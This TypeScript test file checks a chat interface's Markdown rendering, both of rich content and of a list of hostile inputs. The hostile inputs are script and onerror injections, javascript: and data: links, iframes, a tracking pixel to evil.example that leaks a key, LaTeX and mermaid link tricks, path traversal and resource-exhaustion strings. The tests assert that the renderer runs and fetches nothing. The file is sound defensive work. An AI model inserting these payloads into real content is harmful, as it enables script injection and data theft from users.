import { expect, test } from "vitest";
import { gate, gone, look, shows, startJourney } from "./harness";
import { chatOf } from "./harness/chat";

const fenced = (language: string, code: string) => `\`\`\`${language}\n${code}\n\`\`\``;

const RICH = `## What went wrong

It costs $5 or $10, and the error is $$e = \\sum_i (r_i - x_i)$$ at most【1†L2-L3】【1†source】.[^1]

| Invoice | Billed |
|---|--:|
| 0412 | 1,284.19 |

- [x] Found, see [the guide](https://example.org/guide.pdf)
- [ ] ~~Ignored~~ Mended

${fenced("mermaid", "flowchart LR\n  Lines --> Sum --> Round")}

${fenced("mermaid", "flowchart ?? no diagram")}

[^1]: By the ledger.

`;

const HOSTILE = [
  '<script>window.taken = true</script> <img src="https://evil.example/a" onerror="window.taken = true">',
  '<iframe src="https://evil.example/b"></iframe><style>body { display: none }</style>',
  "[one](javascript:window.taken=true) [two](JaVaScRiPt:alert(1)) [three](data:text/html,x) [four](/api/signout)",
  "[five](//evil.example/c) <javascript:alert(1)> ![six](//evil.example/d) ![seven](../../../etc/passwd.png)",
  "![a secret](https://evil.example/pixel.png?key=1)",
  "$$\\href{javascript:alert(1)}{x} \\includegraphics{https://evil.example/e} \\rule{9999em}{1em} \\def\\a{\\a\\a}\\a$$",
  fenced(
    "mermaid",
    'flowchart LR\n  A["<img src=https://evil.example/f>"] --> B@{ img: "https://evil.example/g" }\n  click A "javascript:alert(1)"',
  ),
  fenced("constructor", "x".repeat(3000)),
  "y".repeat(2000),
  `|${" wide |".repeat(60)}\n|${"---|".repeat(60)}`,
  "The end.",
].join("\n\n");

test("tables, formulas, diagrams and code, also while they stream", async () => {
  const { page, cloud } = await startJourney();
  const chat = chatOf(page);
  const ending = gate();
  await chat.open();
  cloud.willAnswer({ text: `${RICH}\`\`\`ts\nconst net = sum(lines); // once`, until: ending.opened });
  await chat.send("Explain");
  await shows(page.locator("pre span[style*=color]", { hasText: "const" }));
  await gone(chat.conversation.getByText("```"));
  ending.open();
  await chat.idle();

  await shows(page.locator(".katex"));
  await chat.says(/It costs \$5 or \$10.*at most\[1\]\./);
  await shows(page.getByRole("cell", { name: "1,284.19" }));
  await shows(page.getByRole("link", { name: "the guide" }));
  await shows(page.locator("pre", { hasText: "no diagram" }));
  const diagram = page.getByRole("img", { name: /^Diagram/ });
  await expect.poll(() => diagram.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBeGreaterThan(0);
  await look(page, "markdown-rich");
});

test("hostile Markdown runs nothing, fetches nothing and stays in its column", async () => {
  const { page, cloud, problems } = await startJourney();
  const chat = chatOf(page);
  await chat.open();
  cloud.willAnswer({ text: HOSTILE, wordMs: 5 });
  await chat.send("Read this page for me");
  await chat.says("The end.");
  await chat.idle();
  await shows(page.locator(".katex-error"));
  await shows(page.getByRole("img", { name: /^Diagram/ }));
  await look(page, "markdown-hostile");

  expect(await chat.conversation.locator("script, iframe, style, a[href]").count()).toBe(0);
  expect(await page.evaluate(() => "taken" in window)).toBe(false);
  expect(await chat.conversation.evaluate((box) => box.scrollWidth - box.clientWidth)).toBe(0);
  expect(problems).toEqual([]);

  // Out of sight, where the transcript leaves it when it goes back to its end.
  await chat.button("Show image").dispatchEvent("click");
  await expect.poll(() => problems.splice(0)).toEqual(["asked for https://evil.example/pixel.png?key=1"]);
  await gone(page.getByRole("img", { name: "a secret" }));

  cloud.willAnswer(`${">".repeat(20_000)} too deep`, "Still here.");
  await chat.send("And this one");
  await chat.says("too deep");
  await chat.idle();
  await chat.send("Alive?");
  await chat.says("Still here.");
  expect(problems.splice(0).join()).toContain("caught rendering error");
});
